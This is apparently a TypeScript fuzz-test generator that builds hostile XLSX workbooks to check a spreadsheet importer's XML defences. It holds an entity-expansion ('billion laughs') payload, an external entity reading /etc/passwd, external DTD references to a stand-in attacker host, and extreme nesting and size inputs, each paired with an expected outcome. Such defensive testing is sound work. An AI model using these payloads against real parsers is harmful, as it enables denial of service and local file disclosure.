// Workbooks whose XML is built to hurt a parser: entity expansion and external entities behind a
// document type declaration spelt in any letter case and spacing, very deep nesting, enormous
// attributes and text runs, rows wider than the sheet's 16,384 columns, and sheets at the
// 200,000-record limit. Where the readers' answer is certain, the input says what it must be.
import { relationshipsXml, workbookXml } from "../src/import/xlsx/test-workbook.ts";
import { buildZip, type TestZipEntry } from "../src/import/zip/test-zip.ts";
import { type FuzzInput, fileNameFor, memo, Recipe, utf8 } from "./fuzz-input.ts";
import type { Random } from "./random.ts";
import { deflate } from "./zip-entries.ts";

/**
 * Builds workbooks whose XML strains a parser, and pairs each with the outcome it must have, or
 * null where none is certain. The entry function picks one builder by weight; the builder draws
 * its choices, notes them in the Recipe and returns bytes with an expectation. Three builders put
 * their text into one of five standard parts, and three write their own sheet and lists. Costly
 * results are kept in two maps for the life of the process, so a cache key must name every choice
 * that shapes the bytes, and cached arrays must not be written to.
 */
const MAIN = "http://schemas.openxmlformats.org/spreadsheetml/2006/main";
const SHEET_PART = "xl/worksheets/sheet1.xml";
/**
 * 32 MiB less 4096 bytes, which leaves room for the XML declaration and the root's own markup
 * around the nested tags.
 */
const MAX_PART_TEXT = 32 * 1_048_576 - 4096;

/**
 * Completes the sentence "The XLSX file contains invalid …" in the expected messages. The keys
 * have to match those of `ROOTS`, or a message would end in "undefined".
 */
const LABELS: Readonly<Record<string, string>> = {
  "xl/workbook.xml": "workbook metadata",
  "xl/_rels/workbook.xml.rels": "workbook relationships",
  "xl/sharedStrings.xml": "shared strings",
  "xl/styles.xml": "styles",
  [SHEET_PART]: "first worksheet",
};

/** What an input must end in when that is certain: a message, or a table that passes a test. */
export type Expectation =
  | { readonly message: string }
  | {
      /**
       * Says in words what `holds` tests, so the two have to change together.
       */
      readonly table: string;
      readonly holds: (table: { headers: readonly string[]; rows: readonly unknown[] }) => boolean;
    };

/**
 * Strips a leading XML declaration and the white space after it, so that the builders decide what
 * precedes the root. Text without one comes back unchanged.
 */
function withoutDeclaration(xml: string): string {
  return xml.replace(/^<\?xml[^>]*\?>\s*/, "");
}

/** The roots of each part, around content that is put inside them. */
const ROOTS: Readonly<Record<string, readonly [string, string]>> = {
  "xl/workbook.xml": [withoutDeclaration(workbookXml()).replace("</workbook>", ""), "</workbook>"],
  "xl/_rels/workbook.xml.rels": [
    withoutDeclaration(relationshipsXml()).replace("</Relationships>", ""),
    "</Relationships>",
  ],
  "xl/sharedStrings.xml": [`<sst xmlns="${MAIN}"><si><t>Date</t></si><si><t>Amount</t></si>`, "</sst>"],
  "xl/styles.xml": [
    `<styleSheet xmlns="${MAIN}"><cellXfs><xf numFmtId="0"/><xf numFmtId="14"/></cellXfs>`,
    "</styleSheet>",
  ],
  [SHEET_PART]: [
    `<worksheet xmlns="${MAIN}"><sheetData><row><c t="s"><v>0</v></c><c t="s"><v>1</v></c></row><row><c s="1"><v>45000</v></c><c><v>12.5</v></c></row>`,
    "</sheetData></worksheet>",
  ],
};

/**
 * XML allows this at the very start of a document and nowhere else, so it is added once, when a
 * part's text is put together.
 */
const XML_DECLARATION = '<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n';

/** Deflated large parts, by what they hold: they cost more to make than to read. */
const deflatedParts = new Map<string, { data: Uint8Array; size: number }>();

/**
 * A workbook with every part the reader reads, the part `name` given as `text` (made by `makeText`,
 * and kept deflated under `cacheKey` when one is given).
 */
function workbookWithPart(random: Random, name: string, makeText: () => string, cacheKey?: string): Uint8Array {
  // `name` must be a key of `ROOTS`; with any other name `makeText` would not be used at all.
  const entries: TestZipEntry[] = Object.keys(ROOTS).map((part) => {
    if (part === name && cacheKey !== undefined) {
      // `makeText` runs on a cache miss alone. A key that left out one of the choices would hand
      // back the bytes of a different input.
      const { data, size } = memo(deflatedParts, `${name}|${cacheKey}`, () => {
        const plain = utf8(makeText());
        return { data: deflate(plain, 1), size: plain.length };
      });
      return { name: part, data, method: 8, uncompressedSize: size };
    }
    // Parts other than `name` get their plain root content, so the rest of the workbook stays
    // complete around the one hostile part.
    const plain = utf8(part === name ? makeText() : XML_DECLARATION + ROOTS[part]!.join(""));
    // Large parts are always deflated: stored, they would only meet the file size limit.
    return plain.length < 1_048_576 && random.chance(0.5)
      ? { name: part, data: plain }
      : { name: part, data: deflate(plain, 1), method: 8, uncompressedSize: plain.length };
  });
  return buildZip(entries);
}

/** "DOCTYPE" or "ENTITY" in a random mix of letter cases. */
function anyCase(random: Random, word: string): string {
  // Letters are lowered or left alone, never raised, so `word` has to be passed in upper case.
  let out = "";
  for (const letter of word) out += random.chance(0.5) ? letter.toLowerCase() : letter;
  return out;
}

/**
 * Each body is what follows the keyword, closing bracket included; `e` is the spelling of ENTITY
 * to use. In the first, lol1 holds ten copies of lol and the loop adds lol2 to lol9, each ten of
 * the one before, so lol9 would expand to 10^9 copies, or 3 × 10^9 characters. In the last, one
 * value of 100,000 characters grows by being referenced several times.
 */
const DTD_BODIES = [
  (e: string) =>
    ` lolz [<!${e} lol "lol"><!${e} lol1 "&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;">` +
    Array.from({ length: 8 }, (_, i) => `<!${e} lol${i + 2} "${`&lol${i + 1};`.repeat(10)}">`).join("") +
    "]>",
  (e: string) => ` r [<!${e} xxe SYSTEM "file:///etc/passwd">]>`,
  () => ' r SYSTEM "http://attacker.invalid/evil.dtd">',
  () => ' r PUBLIC "-//EVIL//DTD" "http://attacker.invalid/evil.dtd">',
  (e: string) => ` r [<!${e} % p SYSTEM "http://attacker.invalid/p.dtd"> %p;]>`,
  (e: string) => ` r [<!${e} quad "${"x".repeat(100_000)}">]>`,
];

/**
 * Drawn separately from the body, so a reference may name an entity that the chosen body does not
 * declare.
 */
const REFERENCES_TO_DECLARED = ["&lol9;", "&xxe;", "&quad;&quad;&quad;", "&p;", ""];

/** A part carrying a document type (or a lone entity) declaration, spelt and placed in many ways. */
function declarations(random: Random, recipe: Recipe): { bytes: Uint8Array; expected: Expectation | null } {
  const name = random.pick(Object.keys(ROOTS));
  const [open, close] = ROOTS[name]!;
  const keyword = random.chance(0.8) ? "DOCTYPE" : "ENTITY";
  // The plain form comes up 8 times in 11. The others put white space inside the opening, which
  // XML does not allow there.
  const spacing = random.weighted<string>([
    ["<!", 8],
    ["<! ", 1],
    ["<!\n", 1],
    ["< !", 1],
  ]);
  const body = random.pick(DTD_BODIES)(anyCase(random, "ENTITY"));
  // Each body begins with a space, so keyword and body stay apart even when no extra white space
  // is drawn.
  const declaration = `${spacing}${anyCase(random, keyword)}${random.pick(["", "\n", "\t", "  "])}${body}`;
  const place = random.pick([
    "before the root",
    "first",
    "inside the root",
    "in a comment",
    "in CDATA",
    "after the root",
  ]);
  const reference = random.pick(REFERENCES_TO_DECLARED);
  let text: string;
  switch (place) {
    case "first":
      text = declaration + open + reference + close;
      break;
    case "inside the root":
      text = XML_DECLARATION + open + declaration + reference + close;
      break;
    case "in a comment":
      text = XML_DECLARATION + open + `<!-- ${declaration} -->` + close;
      break;
    case "in CDATA":
      text = XML_DECLARATION + open + `<![CDATA[${declaration}]]>` + close;
      break;
    case "after the root":
      text = XML_DECLARATION + open + close + declaration;
      break;
    default:
      text = XML_DECLARATION + declaration + open + reference + close;
  }
  recipe.add(
    `${name} with ${JSON.stringify(declaration.slice(0, 40))}… ${place}, referencing ${JSON.stringify(reference)}`,
  );
  // The expectation follows from a plain search of the finished text, not from its XML meaning, so
  // a declaration in a comment, in CDATA or after the root counts too. "<! DOCTYPE" alone does not
  // match, but the message is still expected if the body contains "<!ENTITY" in any letter case.
  const lower = text.toLowerCase();
  const screened = lower.includes("<!doctype") || lower.includes("<!entity");
  const expected = screened ? { message: "The XLSX file contains unsupported XML declarations." } : null;
  return { bytes: workbookWithPart(random, name, () => text), expected };
}

const NEST_NAMES = ["a", "row", "c", "si", "t", "v", "is", "sheetData", "x:row"];

function deepNesting(random: Random, recipe: Recipe): { bytes: Uint8Array; expected: Expectation | null } {
  const name = random.chance(0.6) ? SHEET_PART : random.pick(Object.keys(ROOTS));
  const element = random.pick(NEST_NAMES);
  // An opening and a closing tag together take 2 × name length + 5 characters. For "a" that is 7,
  // which allows 4,792,905 levels; for "sheetData" it is 23, so a drawn depth of 3,000,000 is
  // lowered to 1,458,710.
  const most = Math.floor(MAX_PART_TEXT / (2 * element.length + 5));
  const depth = Math.min(
    most,
    random.weighted([
      [1000, 8],
      [100_000, 4],
      [1_000_000, 2],
      [3_000_000, 1],
    ]),
  );
  const closed = random.chance(0.7);
  recipe.add(`${name} nesting ${depth} ${element} elements${closed ? "" : ", never closed"}`);
  const [open, close] = ROOTS[name]!;
  // In the shared strings part the nest is put inside a string item, unless the nested element is
  // itself one.
  const inner = name === "xl/sharedStrings.xml" && element !== "si" ? "<si>" : "";
  const innerClose = inner ? "</si>" : "";
  // Kept as a function because the text can reach 32 MiB; it is built just when the deflated part
  // is not cached yet.
  const text = () =>
    XML_DECLARATION +
    open +
    inner +
    `<${element}>`.repeat(depth) +
    "1" +
    (closed ? `</${element}>`.repeat(depth) + innerClose + close : "");
  // Leaving out the closing tags also leaves the root open, so the part cannot be well-formed and
  // an error is certain. A closed nest is well-formed, and nothing is promised about how its depth
  // is taken.
  return {
    bytes: workbookWithPart(random, name, text, `${element}|${depth}|${closed}`),
    expected: closed ? null : { message: `The XLSX file contains invalid ${LABELS[name]}.` },
  };
}

/**
 * `as const` turns these strings into the type that `runCell` accepts. Its default branch serves
 * "attributes", so a new kind without a case of its own would end up there.
 */
const RUN_KINDS = [
  "attribute",
  "entity attribute",
  "text",
  "character references",
  "CDATA",
  "comment",
  "attribute name",
  "attributes",
] as const;

/** One cell carrying a run of about `length` characters of the given kind. */
function runCell(kind: (typeof RUN_KINDS)[number], length: number, repeatLast: boolean): string {
  // The divisors are the lengths of the repeated units, and `repeat` drops fractions: 1,000,000 /
  // 6 gives 166,666 character references, or 999,996 characters.
  switch (kind) {
    case "attribute":
      return `<c r="A3" s="${"1".repeat(length)}"><v>1</v></c>`;
    case "entity attribute":
      return `<c r="A3" t="inlineStr" x="${"&amp;".repeat(length / 5)}"><is><t>1</t></is></c>`;
    case "text":
      return `<c r="A3"><v>${"9".repeat(length)}</v></c>`;
    case "character references":
      return `<c r="A3" t="inlineStr"><is><t>${"&#x41;".repeat(length / 6)}</t></is></c>`;
    case "CDATA":
      // The section ends at the first "]]>", which is its last three characters, so the whole run
      // of brackets before it is content.
      return `<c r="A3" t="inlineStr"><is><t><![CDATA[${"]".repeat(length)}]]></t></is></c>`;
    case "comment":
      // The run alternates hyphen and letter because XML forbids two hyphens in a row inside a
      // comment.
      return `<!--${"-x".repeat(length / 2)}--><c r="A3"><v>1</v></c>`;
    case "attribute name":
      return `<c r="A3" ${"n".repeat(length)}="1"><v>1</v></c>`;
    default: {
      // An attribute with a six-digit number takes 12 characters, space included. A length of
      // 100,000 gives 8,333 attributes, which are shorter than that, so the run is approximate.
      const count = Math.floor(length / 12);
      // An element may not carry the same attribute twice, so repeating a0 makes the sheet
      // invalid. It comes after all the others, where it shows up only if the first name is still
      // remembered.
      const attributes = Array.from({ length: count }, (_, i) => ` a${i}="1"`).join("") + (repeatLast ? ' a0="2"' : "");
      return `<c r="A3"${attributes}><v>1</v></c>`;
    }
  }
}

function enormousRuns(random: Random, recipe: Recipe): { bytes: Uint8Array; expected: Expectation | null } {
  const length = random.weighted([
    [100_000, 8],
    [1_000_000, 4],
    [8_000_000, 2],
    [30_000_000, 1],
  ]);
  const kind = random.pick(RUN_KINDS);
  const repeatLast = kind === "attributes" && random.chance(0.3);
  recipe.add(`sheet with a ${kind} run of ${length}${repeatLast ? ", the first attribute repeated at the end" : ""}`);
  const [open, close] = ROOTS[SHEET_PART]!;
  // The root's opening already holds a header row and one data row, so this row is the third, in
  // line with the A3 references in `runCell`.
  const text = () => XML_DECLARATION + open + `<row>${runCell(kind, length, repeatLast)}</row>` + close;
  return {
    bytes: workbookWithPart(random, SHEET_PART, text, `${kind}|${length}|${repeatLast}`),
    expected: repeatLast ? { message: "The XLSX file contains invalid first worksheet." } : null,
  };
}

/**
 * Turns a zero-based index into spreadsheet letters. There is no zero digit, hence the n - 1:
 * index 25 gives Z, 26 gives AA, and 16,383 gives XFD, the last column.
 */
function columnName(index: number): string {
  let name = "";
  for (let n = index + 1; n > 0; n = Math.floor((n - 1) / 26)) name = String.fromCharCode(65 + ((n - 1) % 26)) + name;
  return name;
}

/** Bytes made once per process: the wide and long sheets cost more to make than to read. */
const made = new Map<string, Uint8Array>();

function wideRows(random: Random, recipe: Recipe): { bytes: Uint8Array; expected: Expectation | null } {
  const cells = random.pick([16_383, 16_384, 16_385, 20_000]);
  const referenced = random.chance(0.5);
  const dataRows = random.pick([1, 50]);
  recipe.add(
    `header row of ${cells} cells ${referenced ? "with" : "without"} references, ${dataRows} data rows reaching as far`,
  );
  // The random choices are made before this call and nothing is drawn inside it, so a cache hit
  // and a miss leave the generator in the same state.
  const bytes = memo(made, `wide|${cells}|${referenced}|${dataRows}`, () => {
    const row = (r: number) => {
      const parts: string[] = [`<row r="${r}">`];
      for (let i = 0; i < cells; i++) parts.push(`<c${referenced ? ` r="${columnName(i)}${r}"` : ""}><v>${i}</v></c>`);
      parts.push("</row>");
      return parts.join("");
    };
    const rows: string[] = [];
    // Row 1 is the header, so 50 data rows mean 51 rows in the sheet.
    for (let r = 1; r <= dataRows + 1; r++) rows.push(row(r));
    const sheet = utf8(
      `${XML_DECLARATION}<worksheet xmlns="${MAIN}"><sheetData>${rows.join("")}</sheetData></worksheet>`,
    );
    return buildZip([
      { name: "xl/workbook.xml", data: workbookXml() },
      { name: "xl/_rels/workbook.xml.rels", data: relationshipsXml() },
      { name: SHEET_PART, data: deflate(sheet, 6), method: 8, uncompressedSize: sheet.length },
    ]);
  });
  // Cells past column 16,384 are expected to be left out, not to cause an error: 20,000 cells give
  // 16,384 headers, and 16,383 stay as they are.
  const width = Math.min(cells, 16_384);
  return {
    bytes,
    expected: {
      table: `${width} columns`,
      holds: (table) => table.headers.length === width && table.rows.length === dataRows,
    },
  };
}

function longSheets(random: Random, recipe: Recipe): { bytes: Uint8Array; expected: Expectation | null } {
  // One below the limit, the limit itself, and one and two above it, with the header counted as a
  // record.
  const records = random.pick([199_999, 200_000, 200_001, 200_002]);
  const blanks = random.chance(0.3);
  recipe.add(`${records} records, header included${blanks ? ", a blank row after every 100" : ""}`);
  const bytes = memo(made, `long|${records}|${blanks}`, () => {
    const rows: string[] = [
      '<row><c t="inlineStr"><is><t>date</t></is></c><c t="inlineStr"><is><t>amount</t></is></c></row>',
    ];
    for (let r = 1; r < records; r++) {
      rows.push(`<row><c s="1"><v>${45000 + (r % 300)}</v></c><c><v>${(r % 977) + 0.25}</v></c></row>`);
      // Adds a row holding a single space and an empty row element. Neither is counted in
      // `records`, so the expectation below also requires that blank rows count neither towards
      // the limit nor as table rows.
      if (blanks && r % 100 === 0) rows.push('<row><c t="inlineStr"><is><t> </t></is></c></row><row/>');
    }
    const sheet = utf8(
      `${XML_DECLARATION}<worksheet xmlns="${MAIN}"><sheetData>${rows.join("")}</sheetData></worksheet>`,
    );
    // The date cells use s="1", the second style in this part, whose number format 14 is a date.
    // Without it they would be plain numbers.
    const styles = utf8(ROOTS["xl/styles.xml"]!.join(""));
    return buildZip([
      { name: "xl/workbook.xml", data: workbookXml() },
      { name: "xl/_rels/workbook.xml.rels", data: relationshipsXml() },
      { name: "xl/styles.xml", data: styles },
      { name: SHEET_PART, data: deflate(sheet, 6), method: 8, uncompressedSize: sheet.length },
    ]);
  });
  // The header uses up one record: 200,000 records pass and give 199,999 rows, while 200,001 must
  // end in the message.
  const expected: Expectation =
    records > 200_000
      ? { message: "The file has more than 200000 rows." }
      : { table: `${records - 1} rows`, holds: (table) => table.rows.length === records - 1 };
  return { bytes, expected };
}

/** Many shared strings or cell styles, with cells pointing at the last of them and past it. */
function longLists(random: Random, recipe: Recipe): { bytes: Uint8Array; expected: Expectation | null } {
  const count = random.pick([1000, 100_000, 1_000_000]);
  const strings = random.chance(0.5);
  recipe.add(`${count} ${strings ? "shared strings" : "cell styles"}, cells pointing at the last and one past it`);
  const bytes = memo(made, `lists|${count}|${strings}`, () => {
    const list = strings
      ? `<sst xmlns="${MAIN}">${"<si><t>s</t></si>".repeat(count)}</sst>`
      : `<styleSheet xmlns="${MAIN}"><cellXfs>${'<xf numFmtId="14"/>'.repeat(count)}</cellXfs></styleSheet>`;
    // Indexes start at zero, so with a count of 1000 the two cells point at 999, the last item,
    // and 1000, which does not exist.
    const cell = strings ? (i: number) => `<c t="s"><v>${i}</v></c>` : (i: number) => `<c s="${i}"><v>45000</v></c>`;
    const sheet = `<worksheet xmlns="${MAIN}"><sheetData><row><c t="inlineStr"><is><t>a</t></is></c><c t="inlineStr"><is><t>b</t></is></c></row><row>${cell(count - 1)}${cell(count)}</row></sheetData></worksheet>`;
    const listBytes = utf8(list);
    return buildZip([
      { name: "xl/workbook.xml", data: workbookXml() },
      { name: "xl/_rels/workbook.xml.rels", data: relationshipsXml() },
      {
        name: strings ? "xl/sharedStrings.xml" : "xl/styles.xml",
        data: deflate(listBytes, 6),
        method: 8,
        uncompressedSize: listBytes.length,
      },
      { name: SHEET_PART, data: sheet },
    ]);
  });
  // Serial 45000 under date format 14 is 15 March 2023. A style past the end leaves the number as
  // it is; a string past the end gives an empty cell.
  const last = strings ? "s" : "2023-03-15";
  const other = strings ? "" : "45000";
  return {
    bytes,
    expected: {
      table: `the cells [${JSON.stringify(last)}, ${JSON.stringify(other)}]`,
      holds: (table) => {
        const row = table.rows[0] as { cells: readonly string[] } | undefined;
        // A row that stops after its first cell passes as well, since a missing second cell is
        // read as empty.
        return row !== undefined && row.cells[0] === last && (row.cells[1] ?? "") === other;
      },
    },
  };
}

export interface XmlBombInput extends FuzzInput {
  readonly expected: Expectation | null;
}

export function makeXmlBomb(random: Random): XmlBombInput {
  const recipe = new Recipe();
  // The weights add up to 97.5, so declarations, which are cheap to build, make up about 87
  // percent of inputs and the long sheets about half a percent.
  const make = random.weighted<(random: Random, recipe: Recipe) => { bytes: Uint8Array; expected: Expectation | null }>(
    [
      [declarations, 85],
      [deepNesting, 4],
      [enormousRuns, 4],
      [wideRows, 2],
      [longSheets, 0.5],
      [longLists, 2],
    ],
  );
  const { bytes, expected } = make(random, recipe);
  const fileName = fileNameFor(random, "book.xlsx");
  recipe.add(`named ${fileName}`);
  // A name that sends the bytes elsewhere than to the workbook reader makes no promise.
  const readAsWorkbook = bytes[0] === 0x50 && bytes[1] === 0x4b;
  return { kind: "xml-bomb", fileName, bytes, recipe: recipe.steps, expected: readAsWorkbook ? expected : null };
}
